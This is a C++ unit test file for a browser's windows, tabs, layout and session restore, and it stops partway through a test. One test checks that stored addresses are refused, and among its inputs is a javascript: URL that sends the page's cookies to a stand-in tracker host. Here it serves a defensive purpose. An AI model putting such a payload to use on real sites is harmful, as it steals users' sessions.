// The application on the headless backend: windows, layout, tabs, session
// file and start-up, driven as the interface and the engine would.
#include <gtest/gtest.h>

#include <algorithm>
#include <thread>
#include <utility>

#include "contract/records/windows.h"
#include "platform/fs/test_dir.h"
#include "src/lib/store_wiring.h"
#include "src/windows/browser_windows.h"
#include "src/windows/session.h"
#include "src/windows/startup.h"
#include "src/windows/tab_snapshot.h"
#include "src/tab_model/address.h"
#include "src/tab_model/page_ports.h"
#include "src/windows/tabs.h"
#include "tests/support/browser_test_app.h"

namespace parvello {
namespace {

using json::Value;
using testing::WindowsApp;

Value args(std::string_view text) { return *json::parse(text); }

std::vector<std::string> tab_ids(const Value& tabs) {
  std::vector<std::string> out;
  for (const auto& t : *tabs.as_array()) out.push_back(*t["id"].as_string());
  return out;
}

std::string active_tab(const Value& tabs) {
  for (const auto& t : *tabs.as_array()) {
    if (t["active"] == Value(true)) return *t["url"].as_string();
  }
  return {};
}

std::string restorable_window(int from, int count, int active = -1) {
  std::string text = "{ \"tabs\": [";
  for (int i = 0; i < count; ++i) {
    if (i) text += ", ";
    text += "{\"url\": \"https://s" + std::to_string(from + i) + ".example/\"" +
            (i == active ? ", \"active\": true" : "") + "}";
  }
  return text + "] }";
}

TEST(WindowsApp, AWindowInfoWithAChromeOutsideItsWordsDoesNotRead) {
  EXPECT_FALSE(json::read<WindowInfo>(R"({"kind":"normal","chrome":"half","isPrivate":false,"platform":"linux"})"));
  EXPECT_TRUE(json::read<WindowInfo>(R"({"kind":"normal","chrome":"minimal","isPrivate":false,"platform":"linux"})"));
}

TEST(WindowsApp, WindowsAreNumberedAndPrivateFromTheirFirstCall) {
  fs::testing::TestDir dir;
  std::vector<std::pair<std::string, std::string>> seen_at_creation;
  testing::AppOptions options;
  options.on_window_created = [&](host::AppHost& app, const host::HostWindow& window) {
    auto state = app.try_state<BrowserState>();
    seen_at_creation.emplace_back(window.label(), json::write(window_info(*state, window.label())));
  };
  WindowsApp app(dir.path(), options);
  ASSERT_TRUE(app.start());
  EXPECT_EQ(app.ok("main", "create_window"), Value("window-3"));
  EXPECT_EQ(app.ok("main", "create_window"), Value("window-4"));
  EXPECT_EQ(app.ok("main", "create_private_window"), Value("window-5"));

  // The interface of the private window already reads its kind while the window is being made.
  ASSERT_EQ(seen_at_creation.back().first, "window-5");
  EXPECT_EQ(seen_at_creation.back().second,
            R"({"kind":"incognito","chrome":"full","isPrivate":true,"platform":"linux"})");
  EXPECT_EQ(app.ok("window-5", "window_info"),
            args(R"({"kind":"incognito","chrome":"full","isPrivate":true,"platform":"linux"})"));
  EXPECT_EQ(app.ok("main", "window_info"),
            args(R"({"kind":"main","chrome":"full","isPrivate":false,"platform":"linux"})"));
  EXPECT_EQ(app.ok("window-3", "window_info")["kind"], Value("normal"));
  auto state = app.session().state();
  const auto& w5 = (*state["windows"].as_array()).back();
  EXPECT_EQ(w5["label"], Value("window-5"));
  EXPECT_EQ(w5["visible"], Value(true));
  EXPECT_EQ(w5["focused"], Value(true));

  // A private tab's webview is built private.
  auto tab = app.ok("window-5", "create_tab", args(R"({"url":"example.com"})"));
  EXPECT_TRUE(app.session().backend().webview(*tab["id"].as_string())->private_session.has_value());
}

TEST(WindowsApp, FailedWindowBuildForgetsTheWindow) {
  fs::testing::TestDir dir;
  WindowsApp app(dir.path());
  ASSERT_TRUE(app.start());
  // A window already carries the next label, so the build fails.
  host::WindowConfig clash = main_window_config();
  clash.label = "window-3";
  ASSERT_TRUE(app.host().create_window(clash));
  SessionTab staged;
  staged.url = StoredAddress::kept("https://a.example/");
  auto made = create_browser_window(app.host(), WindowRequest{ProfileId{"default"}, std::nullopt, false,
                                                              WindowKind::Incognito},
                                    {staged});
  ASSERT_FALSE(made);
  EXPECT_FALSE(is_registered_browser_window(app.state(), "window-3"));
  EXPECT_EQ(app.state().staged_tabs.with([](auto& s) { return s.size(); }), 0u);
  // It was its private session's only window: the engine is told that the
  // session ended.
  const auto& calls = app.session().backend().calls();
  EXPECT_EQ(std::count(calls.begin(), calls.end(), host::headless::RecordedCall{"", "end-private-session", "1"}), 1);
  EXPECT_EQ(app.ok("main", "create_window"), Value("window-4"));
}

TEST(WindowsApp, LayoutPlacesTheActiveTabAndClipsIt) {
  fs::testing::TestDir dir;
  WindowsApp app(dir.path());
  ASSERT_TRUE(app.start());
  app.engine(args(R"({"event":"resized","window":"main","width":1200,"height":800})"));
  app.ok("main", "set_chrome_height", args(R"({"height":90})"));
  auto tab = app.ok("main", "create_tab", args(R"({"url":"example.com"})"));
  auto view = app.webview("tab-1");
  EXPECT_EQ(view["bounds"], args(R"({"x":8.0,"y":98.0,"width":1184.0,"height":694.0})"));
  EXPECT_EQ(view["clip"], args(R"({"bounds":{"x":0.0,"y":0.0,"width":1184.0,"height":694.0},"radius":10.0})"));

  app.engine(args(R"({"event":"scale-changed","window":"main","scale":1.5})"));
  app.engine(args(R"({"event":"resized","window":"main","width":1800,"height":1200})"));
  view = app.webview("tab-1");
  EXPECT_EQ(view["bounds"], args(R"({"x":8.0,"y":98.0,"width":1184.0,"height":694.0})"));
  EXPECT_EQ(view["clip"], args(R"({"bounds":{"x":0.0,"y":0.0,"width":1776.0,"height":1041.0},"radius":15.0})"));

  // Negative and missing insets.
  app.ok("main", "set_chrome_height", args(R"({"height":-5})"));
  EXPECT_EQ(app.webview("tab-1")["bounds"]["y"], Value(8.0));
  app.ok("main", "set_panel_width", args(R"({"width":400})"));
  EXPECT_EQ(app.webview("tab-1")["bounds"]["width"], Value(1184.0 - 400));
  app.ok("main", "set_find_height", args(R"({"height":30})"));
  EXPECT_EQ(app.webview("tab-1")["bounds"]["height"], Value(784.0 - 30));
  EXPECT_FALSE(app.call("main", "set_find_height", args(R"({"height":"x"})")));

  EXPECT_EQ(app.ok("main", "toggle_fullscreen"), Value(true));
  EXPECT_EQ(app.ok("main", "toggle_fullscreen"), Value(false));
}

// A tab the page's gesture asked for behind the current one (a middle-click):
// its page loads out of sight, and the active tab keeps the screen and the
// keyboard.
// The tab lists a window's interface receives, oldest first.
std::vector<Value> delivered_tab_lists(WindowsApp& app, const std::string& chrome) {
  std::vector<Value> out;
  for (const auto& e : app.session().backend().webview(chrome)->events) {
    if (e.event == "tabs-changed") out.push_back(*json::parse(e.payload_json));
  }
  return out;
}

// A page's report is handled on a worker and sends its window's tabs from
// there; a tab opened on the main thread before that list is out is in the
// last list the interface gets.
TEST(WindowsApp, AListAskedForOnAWorkerNeverFollowsANewerOne) {
  fs::testing::TestDir dir;
  WindowsApp app(dir.path());
  ASSERT_TRUE(app.start());
  app.ok("main", "plugin:event|listen", args(R"({"event":"tabs-changed"})"));
  app.ok("main", "create_tab", args(R"({"url":"https://a.example/"})"));
  std::thread([host = app.host()] { emit_tabs_changed(host, "main"); }).join();
  ASSERT_TRUE(open_tab(app.host(), app.state(), "main", TabTarget::web("https://b.example/"), true,
                       AddressSource::Document));
  app.session().settle();
  const auto lists = delivered_tab_lists(app, "main");
  ASSERT_FALSE(lists.empty());
  EXPECT_EQ(tab_ids(lists.back()), (std::vector<std::string>{"tab-1", "tab-2"}));
  EXPECT_EQ(active_tab(lists.back()), "https://b.example/");
}

// What a new tab's page asks for first is tied to the tab before any window
// can see it: the Page Source page asks for its source at once, from
// another thread than the one opening the tab.
TEST(WindowsApp, ANewTabIsPreparedBeforeAnyWindowCanSeeIt) {
  fs::testing::TestDir dir;
  WindowsApp app(dir.path());
  ASSERT_TRUE(app.start());
  app.ok("main", "plugin:event|listen", args(R"({"event":"tabs-changed"})"));
  std::optional<std::string> prepared;
  bool in_strip_when_prepared = true;
  auto tab = open_tab(app.host(), app.state(), "main", TabTarget::internal(InternalRoute::ViewSource), false,
                      AddressSource::Browser, [&](const TabRecord& record) {
                        prepared = record.id;
                        in_strip_when_prepared = app.state().strips.with([&](auto& strips) {
                          return find_tab(strip_for_window(strips, "main"), record.id) != nullptr;
                        });
                      });
  ASSERT_TRUE(tab) << tab.error();
  EXPECT_EQ(prepared, tab->id);
  EXPECT_FALSE(in_strip_when_prepared);
  app.session().settle();
  const auto lists = delivered_tab_lists(app, "main");
  ASSERT_FALSE(lists.empty());
  EXPECT_EQ(tab_ids(lists.back()).back(), tab->id);
}

// Setters run on workers and announce the settings from there; a change
// made before that announcement is out is in the view the windows get.
TEST(WindowsApp, SettingsAnnouncedOnAWorkerAreTheSettingsAsTheyAreSent) {
  fs::testing::TestDir dir;
  WindowsApp app(dir.path());
  ASSERT_TRUE(app.start());
  app.ok("main", "plugin:event|listen", args(R"({"event":"settings-changed"})"));
  std::thread([host = app.host()] { announce_settings(host); }).join();
  ASSERT_TRUE(managed_store(app.host())->change_settings([](SettingsFile& s, StoreEdit&) { s.energy_saver = true; }));
  app.session().settle();
  std::vector<Value> views;
  for (const auto& e : app.session().backend().webview("main")->events) {
    if (e.event == "settings-changed") views.push_back(*json::parse(e.payload_json));
  }
  ASSERT_EQ(views.size(), 1u);
  EXPECT_EQ(views.back()["energySaver"], Value(true));
}

TEST(WindowsApp, CreateTabBehindLeavesTheActiveTabInFront) {
  fs::testing::TestDir dir;
  WindowsApp app(dir.path());
  ASSERT_TRUE(app.start());
  app.ok("main", "create_tab", args(R"({"url":"a.example"})"));
  ASSERT_EQ(app.webview("tab-1")["focused"], Value(true));
  (void)app.events();
  const std::size_t calls_before = app.session().backend().calls().size();

  auto behind = app.ok("main", "create_tab", args(R"({"url":"https://b.example/","background":true})"));
  EXPECT_EQ(behind["id"], Value("tab-2"));
  EXPECT_EQ(behind["active"], Value(false));
  EXPECT_EQ(behind["loading"], Value(true));
  auto tabs = app.ok("main", "get_tabs");
  EXPECT_EQ(tab_ids(tabs), (std::vector<std::string>{"tab-1", "tab-2"}));
  EXPECT_EQ(active_tab(tabs), "https://a.example/");
  EXPECT_EQ(app.webview("tab-2")["url"], Value("https://b.example/"));
  EXPECT_EQ(app.webview("tab-2")["visible"], Value(false));
  EXPECT_EQ(app.webview("tab-2")["focused"], Value(false));
  EXPECT_EQ(app.webview("tab-1")["visible"], Value(true));
  EXPECT_EQ(app.webview("tab-1")["focused"], Value(true));
  // Nothing was shown, hidden or focused on the way.
  const auto& calls = app.session().backend().calls();
  for (std::size_t i = calls_before; i < calls.size(); ++i) {
    EXPECT_TRUE(calls[i].op != "show" && calls[i].op != "hide" && calls[i].op != "focus")
        << calls[i].target << " " << calls[i].op;
  }
  EXPECT_EQ(app.events(), (std::vector<std::pair<std::string, std::string>>{{"tabs-changed", "main"}}));

  // Chosen, it shows the page it has loaded.
  app.ok("main", "activate_tab", args(R"({"tabId":"tab-2"})"));
  EXPECT_EQ(app.webview("tab-2")["visible"], Value(true));
  EXPECT_EQ(app.webview("tab-1")["visible"], Value(false));
  // `false` is the default: in front.
  auto front = app.ok("main", "create_tab", args(R"({"url":"c.example","background":false})"));
  EXPECT_EQ(front["active"], Value(true));
}

TEST(WindowsApp, CreateTabBuildsShowsAndFocusesTheWebview) {
  fs::testing::TestDir dir;
  WindowsApp app(dir.path());
  ASSERT_TRUE(app.start());
  (void)app.events();

  auto newtab = app.ok("main", "create_tab");
  EXPECT_EQ(newtab["url"], Value("parvello//newtab"));
  EXPECT_EQ(newtab["title"], Value("New Tab"));
  EXPECT_EQ(newtab["loading"], Value(false));
  EXPECT_EQ(newtab["target"], args(R"({"kind":"internal","route":"newtab"})"));
  EXPECT_TRUE(app.webview("tab-1").is_null());

  auto web = app.ok("main", "create_tab", args(R"({"url":"example.com","predecessorVisitId":7})"));
  EXPECT_EQ(web["id"], Value("tab-2"));
  EXPECT_EQ(web["url"], Value("https://example.com/"));
  EXPECT_EQ(web["title"], Value("https://example.com/"));
  EXPECT_EQ(web["loading"], Value(true));
  EXPECT_EQ(web["target"], args(R"({"kind":"web","url":"https://example.com/"})"));
  auto view = app.webview("tab-2");
  EXPECT_EQ(view["kind"], Value("content"));
  EXPECT_EQ(view["url"], Value("https://example.com/"));
  EXPECT_EQ(view["visible"], Value(true));
  EXPECT_EQ(view["focused"], Value(true));
  auto predecessor = app.state().strips.with(
      [](auto& strips) { return find_tab(strip_for_window(strips, "main"), "tab-2")->predecessor_visit_id; });
  EXPECT_EQ(predecessor, 7u);

  app.ok("main", "create_tab", args(R"({"url":"https://b.example/doc.pdf"})"));
  EXPECT_EQ(app.webview("tab-2")["visible"], Value(false));
  EXPECT_EQ(app.webview("tab-3")["visible"], Value(true));
  auto tabs = app.ok("main", "get_tabs");
  EXPECT_EQ(tab_ids(tabs), (std::vector<std::string>{"tab-1", "tab-2", "tab-3"}));
  EXPECT_EQ(active_tab(tabs), "https://b.example/doc.pdf");
  EXPECT_EQ(tabs[2]["pdf"], Value(true));

  for (std::string_view blank : {R"({"url":"   "})", R"({"url":""})"}) {
    auto refused = app.call("main", "create_tab", args(blank));
    ASSERT_FALSE(refused);
    EXPECT_EQ(refused.error(), "empty address");
  }
  EXPECT_EQ(tab_ids(app.ok("main", "get_tabs")).size(), 3u);

  // Every change told the window, once each.
  auto events = app.events();
  EXPECT_EQ(events.size(), 3u);
  const std::pair<std::string, std::string> to_main{"tabs-changed", "main"};
  for (const auto& e : events) EXPECT_EQ(e, to_main);

  app.ok("main", "activate_tab", args(R"({"tabId":"tab-2"})"));
  EXPECT_EQ(app.webview("tab-2")["visible"], Value(true));
  EXPECT_EQ(app.webview("tab-3")["visible"], Value(false));
  EXPECT_EQ(active_tab(app.ok("main", "get_tabs")), "https://example.com/");
  EXPECT_EQ(app.call("main", "focus_tab", args(R"({"tabId":"tab-99"})")).error(), "unknown tab id: tab-99");
  EXPECT_EQ(app.call("main", "activate_tab", args(R"({"tabId":"tab-99"})")).error(), "unknown tab id");

  // Jumping to a tab brings its window back.
  app.ok("main", "plugin:window|minimize");
  app.ok("main", "focus_tab", args(R"({"tabId":"tab-3"})"));
  const Value windows = app.session().state()["windows"];
  EXPECT_EQ(windows[0]["label"], Value("main"));
  EXPECT_EQ(windows[0]["minimized"], Value(false));
  EXPECT_EQ(windows[0]["focused"], Value(true));
  EXPECT_EQ(app.webview("tab-3")["visible"], Value(true));

  auto open = app.ok("main", "get_open_tabs");
  EXPECT_EQ(open.as_array()->size(), 3u);
  EXPECT_EQ(open[0]["windowIndex"], Value(0));
  EXPECT_EQ(app.ok("main", "get_closed_tabs"), Value(json::Array{}));
}

// An address the browser stored (a bookmark's, a visit's, a closed tab's)
// opens only the page it names, in the tab given or a new one; any other
// opens nothing, says why and changes no tab. Never a search of its text.
TEST(WindowsApp, AStoredAddressOpensOnlyThePageItNamesNeverASearch) {
  fs::testing::TestDir dir;
  WindowsApp app(dir.path());
  ASSERT_TRUE(app.start());
  app.ok("main", "create_tab", args(R"({"url":"a.example"})"));
  (void)app.events();

  app.ok("main", "open_stored_address", args(R"({"url":"https://b.example/x y","tabId":"tab-1"})"));
  EXPECT_EQ(active_tab(app.ok("main", "get_tabs")), "https://b.example/x%20y");
  EXPECT_EQ(app.webview("tab-1")["url"], Value("https://b.example/x%20y"));
  app.ok("main", "open_stored_address", args(R"({"url":"parvello//history","tabId":"tab-1"})"));
  EXPECT_EQ(app.ok("main", "get_tabs")[0]["target"], args(R"({"kind":"internal","route":"history"})"));
  EXPECT_TRUE(app.webview("tab-1").is_null());
  app.ok("main", "open_stored_address", args(R"({"url":"https://b.example/","tabId":"tab-1"})"));
  EXPECT_EQ(app.events().size(), 3u);

  const Value before = app.ok("main", "get_tabs");
  const std::size_t calls_before = app.session().backend().calls().size();
  for (const char* stored : {"file:///home/anna/Steuererklärung 2026.pdf",
                             "javascript:(function(){location='https://tracker.test/?u='+document.cookie})()",
                             "about:blank#receipt 4711 ann@example.test", "two words", "example.com"}) {
    Value with_tab = Value(json::Object{});
    with_tab.as_object()->set("url", Value(stored));
    Value in_new_tab = with_tab;
    with_tab.as_object()->set("tabId", Value("tab-1"));
    for (const Value& call : {with_tab, in_new_tab}) {
      auto refused = app.call("main", "open_stored_address", call);
      ASSERT_FALSE(refused) << stored;
      EXPECT_EQ(refused.error(), kOpensNoPage) << stored;
    }
  }
  EXPECT_EQ(app.call("main", "open_stored_address", args(R"({"url":" "})")).error(), "empty address");
  EXPECT_EQ(app.call("main", "open_stored_address", args(R"({"url":"https://c.example/","tabId":"tab-9"})")).error(),
            "unknown tab id: tab-9");
  EXPECT_EQ(app.ok("main", "get_tabs"), before);
  EXPECT_TRUE(app.events().empty());
  // No webview was built, navigated, shown or closed: only the calls came.
  const auto& calls = app.session().backend().calls();
  for (std::size_t i = calls_before; i < calls.size(); ++i) {
    EXPECT_EQ(calls[i].op, "page-call") << calls[i].target << " " << calls[i].op;
  }

  // Without a tab, a new one: behind the active tab when asked, with the
  // page's visit before it.
  app.ok("main", "open_stored_address", args(R"({"url":"https://c.example/","background":true,"predecessorVisitId":4})"));
  auto tabs = app.ok("main", "get_tabs");
  EXPECT_EQ(tab_ids(tabs), (std::vector<std::string>{"tab-1", "tab-2"}));
  EXPECT_EQ(tabs[1]["url"], Value("https://c.example/"));
  EXPECT_EQ(active_tab(tabs), "https://b.example/");
  auto predecessor = app.state().strips.with(
      [](auto& strips) { return find_tab(strip_for_window(strips, "main"), "tab-2")->predecessor_visit_id; });
  EXPECT_EQ(predecessor, 4u);
  app.ok("main", "open_stored_address", args(R"({"url":"parvello//bookmarks"})"));
  EXPECT_EQ(active_tab(app.ok("main", "get_tabs")), "parvello//bookmarks");
}

TEST(WindowsApp, NavigationKeepsTheWebviewInStep) {
  fs::testing::TestDir dir;
  WindowsApp app(dir.path());
  ASSERT_TRUE(app.start());
  app.ok("main", "create_tab", args(R"({"url":"a.example"})"));
  auto& state = app.state();
  auto history = [&] {
    return state.strips.with([](auto& s) { return find_tab(strip_for_window(s, "main"), "tab-1")->target_history; });
  };
  ASSERT_TRUE(navigate_tab_to(app.host(), state, "tab-1", TabTarget::web("https://b.example/"), true));
  EXPECT_EQ(app.webview("tab-1")["url"], Value("https://b.example/"));
  ASSERT_TRUE(navigate_tab_to(app.host(), state, "tab-1", TabTarget::internal(InternalRoute::History), true));
  EXPECT_TRUE(app.webview("tab-1").is_null());
  auto tab = app.ok("main", "get_tabs")[0];
  EXPECT_EQ(tab["title"], Value("History"));
  EXPECT_EQ(tab["loading"], Value(false));
  ASSERT_TRUE(navigate_tab_to(app.host(), state, "tab-1", TabTarget::web("https://c.example/"), true));
  EXPECT_EQ(app.webview("tab-1")["url"], Value("https://c.example/"));
  EXPECT_EQ(history().size(), 4u);

  // A load failure changes what the tab shows, not its back/forward list.
  ASSERT_TRUE(navigate_tab_to(app.host(), state, "tab-1",
                              TabTarget::failed("https://c.example/", FailureReason::Offline), false));
  tab = app.ok("main", "get_tabs")[0];
  EXPECT_EQ(tab["title"], Value("Could not load"));
  EXPECT_EQ(tab["target"]["reason"], Value("offline"));
  EXPECT_EQ(history().size(), 4u);
  EXPECT_TRUE(app.webview("tab-1").is_null());

  set_tab_loading(app.host(), state, "tab-1", true);
  (void)app.events();
  set_tab_loading(app.host(), state, "tab-1", true);
  EXPECT_TRUE(app.events().empty());
  EXPECT_EQ(navigate_tab_to(app.host(), state, "tab-9", TabTarget::web("https://d.example/"), true).error(),
            "unknown tab id");
}

// Text typed over a tab that arrives after a switch, or a reload chosen in
// the tab menu, navigates a tab in the background: its page loads out of
// sight, and the tab on show keeps the screen and the keyboard.
TEST(WindowsApp, ANavigationOfATabInTheBackgroundLeavesItThere) {
  fs::testing::TestDir dir;
  WindowsApp app(dir.path());
  ASSERT_TRUE(app.start());
  app.ok("main", "create_tab", args(R"({"url":"a.example"})"));
  app.ok("main", "create_tab", args(R"({"url":"parvello//newtab"})"));
  app.ok("main", "create_tab", args(R"({"url":"b.example"})"));
  const auto on_show = [&] {
    EXPECT_EQ(app.webview("tab-3")["visible"], Value(true));
    EXPECT_EQ(app.webview("tab-3")["focused"], Value(true));
  };
  on_show();

  // A tab with a page, and one without (a New Tab page), each in the background.
  app.ok("main", "navigate_tab", args(R"({"tabId":"tab-1","url":"c.example"})"));
  EXPECT_EQ(app.webview("tab-1")["url"], Value("https://c.example/"));
  EXPECT_EQ(app.webview("tab-1")["visible"], Value(false));
  on_show();
  app.ok("main", "navigate_tab", args(R"({"tabId":"tab-2","url":"d.example"})"));
  EXPECT_EQ(app.webview("tab-2")["url"], Value("https://d.example/"));
  EXPECT_EQ(app.webview("tab-2")["visible"], Value(false));
  on_show();
  EXPECT_EQ(active_tab(app.ok("main", "get_tabs")), "https://b.example/");

  // Shown again, the tab shows the page it loaded meanwhile.
  app.ok("main", "activate_tab", args(R"({"tabId":"tab-2"})"));
  EXPECT_EQ(app.webview("tab-2")["visible"], Value(true));
  EXPECT_EQ(app.webview("tab-2")["focused"], Value(true));
  EXPECT_EQ(app.webview("tab-3")["visible"], Value(false));
  // The active tab itself is shown and takes the keyboard, as ever.
  app.ok("main", "navigate_tab", args(R"({"tabId":"tab-2","url":"e.example"})"));
  EXPECT_EQ(app.webview("tab-2")["visible"], Value(true));
  EXPECT_EQ(app.webview("tab-2")["focused"], Value(true));
}

TEST(Tabs, BackForwardList) {
  WindowTabs strip;
  TabRecord t;
  t.id = t.label = "tab-1";
  t.target = TabTarget::web("https://a.example/");
  t.target_history = {t.target};
  strip.tabs.push_back(t);
  auto go = [&](const char* url, bool record = true) {
    ASSERT_TRUE(apply_tab_target(strip, "tab-1", TabTarget::web(url), record, nullptr));
  };
  go("https://b.example/");
  go("https://b.example/");
  EXPECT_EQ(strip.tabs[0].target_history.size(), 2u);
  go("https://c.example/");
  strip.tabs[0].history_index = 0;  // stepped back twice
  go("https://d.example/");
  const auto& list = strip.tabs[0].target_history;
  ASSERT_EQ(list.size(), 2u);
  EXPECT_EQ(list[1], TabTarget::web("https://d.example/"));
  EXPECT_EQ(strip.tabs[0].history_index, 1u);
  EXPECT_FALSE(apply_tab_target(strip, "tab-2", TabTarget::web("https://e.example/"), true, nullptr));
}

TEST(WindowsApp, FailedBuildGivesTheWindowItsActiveTabBack) {
  fs::testing::TestDir dir;
  WindowsApp app(dir.path());
  ASSERT_TRUE(app.start());
  app.ok("main", "create_tab", args(R"({"url":"a.example"})"));
  // Something else already carries the next tab's label, so its webview cannot be built.
  host::WindowConfig clash = main_window_config();
  clash.label = "tab-2";
  ASSERT_TRUE(app.host().create_window(clash));
  auto failed = app.call("main", "create_tab", args(R"({"url":"b.example"})"));
  ASSERT_FALSE(failed);
  EXPECT_NE(failed.error().find("tab-2"), std::string::npos);
  auto tabs = app.ok("main", "get_tabs");
  EXPECT_EQ(tab_ids(tabs), std::vector<std::string>{"tab-1"});
  EXPECT_EQ(tabs[0]["active"], Value(true));
  EXPECT_EQ(app.state().strips.with([](auto& s) { return strip_for_window(s, "main").active_tab; }), "tab-1");
  EXPECT_EQ(app.webview("tab-1")["visible"], Value(true));
}

// A tab made while another is being built (a window's first tab, made on a
// worker, while a command makes the user's own on the main thread) takes the
// front from it: one tab is active, its page shown and focused, the other's
// hidden.
TEST(WindowsApp, ATabMadeWhileAnotherIsBuiltLeavesOneActiveTab) {
  fs::testing::TestDir dir;
  WindowsApp app(dir.path());
  ASSERT_TRUE(app.start());
  auto content = content_webviews_of(app.host());
  ASSERT_TRUE(content);
  const auto build = content->build;
  bool other_made = false;
  content->build = [&, build](const host::AppHost& host, BrowserState& state, const host::HostWindow& window,
                              const std::string& window_label, const std::string& label, const std::string& url,
                              AddressSource source, bool visible) {
    if (!std::exchange(other_made, true)) {
      EXPECT_TRUE(add_tab(host, state, window_label, TabTarget::web("https://b.example/"), false,
                          AddressSource::Browser));
    }
    return build(host, state, window, window_label, label, url, source, visible);
  };
  const Value made = app.ok("main", "create_tab", args(R"({"url":"https://a.example/"})"));
  content->build = build;
  ASSERT_TRUE(other_made);
  EXPECT_EQ(made["active"], Value(false));
  const Value tabs = app.ok("main", "get_tabs");
  std::vector<std::string> active;
  for (const auto& t : *tabs.as_array()) {
    if (t["active"] == Value(true)) active.push_back(*t["id"].as_string());
  }
  EXPECT_EQ(active, std::vector<std::string>{"tab-2"});
  EXPECT_EQ(app.state().strips.with([](auto& s) { return strip_for_window(s, "main").active_tab; }), "tab-2");
  EXPECT_EQ(app.webview("tab-2")["visible"], Value(true));
  EXPECT_EQ(app.webview("tab-2")["focused"], Value(true));
  EXPECT_EQ(app.webview("tab-1")["visible"], Value(false));
  EXPECT_EQ(app.webview("tab-1")["focused"], Value(false));
}

TEST(WindowsApp, MuteAndAudio) {
  fs::testing::TestDir dir;
  WindowsApp app(dir.path());
  ASSERT_TRUE(app.start());
  app.ok("main", "create_tab", args(R"({"url":"a.example"})"));
  (void)app.events();
  EXPECT_EQ(app.ok("main", "set_tab_muted", args(R"({"tabId":"tab-1","muted":true})")), Value(true));
  EXPECT_EQ(app.webview("tab-1")["muted"], Value(true));
  EXPECT_EQ(app.events().size(), 1u);
  EXPECT_EQ(app.ok("main", "set_tab_muted", args(R"({"tabId":"tab-1","muted":true})")), Value(true));
  EXPECT_TRUE(app.events().empty());
  EXPECT_EQ(app.call("main", "set_tab_muted", args(R"({"tabId":"tab-9","muted":true})")).error(),
            "unknown tab id: tab-9");

  app.engine(args(R"({"event":"audio-changed","webview":"tab-1","playing":true,"muted":true})"));
  app.session().settle();
  EXPECT_EQ(app.events().size(), 1u);
  app.engine(args(R"({"event":"audio-changed","webview":"tab-1","playing":true,"muted":true})"));
  app.session().settle();
  EXPECT_TRUE(app.events().empty());
  EXPECT_EQ(app.ok("main", "get_tabs")[0]["audio"], Value(true));
}

TEST(WindowsApp, ThreeSavedWindowsRestoreOnceAndTheFileWaits) {
  fs::testing::TestDir dir;
  WindowsApp app(dir.path());
  ASSERT_TRUE(app.start());
  const std::string saved = "{ \"windows\": [" + restorable_window(0, 3, 1) + ", " + restorable_window(10, 2) +
                            ", " + restorable_window(20, 1) + "] }";
  app.write_session_file(saved);

  EXPECT_EQ(app.ok("main", "browser_ui_ready"), Value("restored"));
  EXPECT_EQ(app.window_labels(), (std::vector<std::string>{"main", "window-3", "window-4"}));
  // Nothing of the half-restored state reached the file.
  EXPECT_EQ(app.session_file(), saved);
  auto tabs = app.ok("main", "get_tabs");
  EXPECT_EQ(tabs.as_array()->size(), 3u);
  // The saved active flag is dropped: the last restored tab is active, and only it has a webview.
  EXPECT_EQ(active_tab(tabs), "https://s2.example/");
  EXPECT_TRUE(app.webview("tab-1").is_null());
  EXPECT_EQ(app.webview("tab-3")["visible"], Value(true));
  EXPECT_EQ(tabs[0]["title"], Value("https://s0.example/"));

  EXPECT_EQ(app.ok("window-3", "browser_ui_ready"), Value("staged"));
  EXPECT_EQ(app.ok("window-4", "browser_ui_ready"), Value("staged"));
  EXPECT_EQ(app.ok("window-3", "get_tabs").as_array()->size(), 2u);
  EXPECT_EQ(app.ok("window-4", "get_tabs").as_array()->size(), 1u);
  // The restore happens once per process; a reload of the interface keeps what is there.
  EXPECT_EQ(app.ok("main", "browser_ui_ready"), Value("existing"));
  EXPECT_EQ(app.ok("main", "get_tabs").as_array()->size(), 3u);

  // Activating a deferred tab builds its webview, and saves the session again.
  app.ok("main", "activate_tab", args(R"({"tabId":"tab-1"})"));
  EXPECT_EQ(app.webview("tab-1")["url"], Value("https://s0.example/"));
  auto file = parse_session_file(*app.session_file());
  ASSERT_TRUE(file);
  EXPECT_EQ(file->windows.size(), 3u);
}

// A content build that runs the window's restore while it builds the first
// webview: the restore of a worker running as a tab the user made is built.
static decltype(ContentWebviews::build) restoring_during_first_build(decltype(ContentWebviews::build) build,
                                                                      bool& restored) {
  return [build, &restored](const host::AppHost& host, BrowserState& state, const host::HostWindow& w,
                            const std::string& window_label, const std::string& label, const std::string& url,
                            AddressSource source, bool visible) {
    if (!std::exchange(restored, true)) {
      EXPECT_EQ(resolve_startup_tabs(host, state, window_label), StartupOutcome::Restored);
    }
    return build(host, state, w, window_label, label, url, source, visible);
  };
}

// A restore brings its tab to the front only while the window shows none:
// a tab the user made while it ran (the new tab's page still being built as
// the restore activates its tab), or in a new window before its staged tabs
// came, stays in front.
TEST(WindowsApp, ATabTheUserMadeStaysInFrontOfARestore) {
  enum class When { WhileTheRestoreRuns, BeforeStagedTabs };
  for (const When when : {When::WhileTheRestoreRuns, When::BeforeStagedTabs}) {
    SCOPED_TRACE(static_cast<int>(when));
    fs::testing::TestDir dir;
    WindowsApp app(dir.path());
    ASSERT_TRUE(app.start());
    app.write_session_file("{\"windows\":[" + restorable_window(0, 3, 1) + "]}");
    std::string window = "main";
    if (when == When::BeforeStagedTabs) {
      std::vector<SessionTab> staged(3);
      for (int i = 0; i < 3; ++i) staged[i].url = StoredAddress::kept("https://s" + std::to_string(i) + ".example/");
      staged[1].active = true;
      auto made = create_browser_window(
          app.host(), WindowRequest{ProfileId{"default"}, std::nullopt, false, WindowKind::Normal}, staged);
      ASSERT_TRUE(made);
      window = *made;
    }
    auto content = content_webviews_of(app.host());
    ASSERT_TRUE(content);
    const auto build = content->build;
    bool restored = false;
    if (when == When::WhileTheRestoreRuns) {
      content->build = restoring_during_first_build(build, restored);
    }
    const Value made = app.ok(window, "create_tab", args(R"({"url":"https://mine.example/"})"));
    content->build = build;
    if (when == When::BeforeStagedTabs) {
      EXPECT_EQ(app.ok(window, "browser_ui_ready"), Value("staged"));
    }
    EXPECT_EQ(restored, when == When::WhileTheRestoreRuns);

    const Value tabs = app.ok(window, "get_tabs");
    EXPECT_EQ(tabs.as_array()->size(), 4u);
    std::vector<std::string> active;
    for (const auto& t : *tabs.as_array()) {
      if (t["active"] == Value(true)) active.push_back(*t["url"].as_string());
    }
    EXPECT_EQ(active, std::vector<std::string>{"https://mine.example/"});
    const std::string mine = *made["id"].as_string();
    EXPECT_EQ(app.state().strips.with([&](auto& s) { return strip_for_window(s, window).active_tab; }), mine);
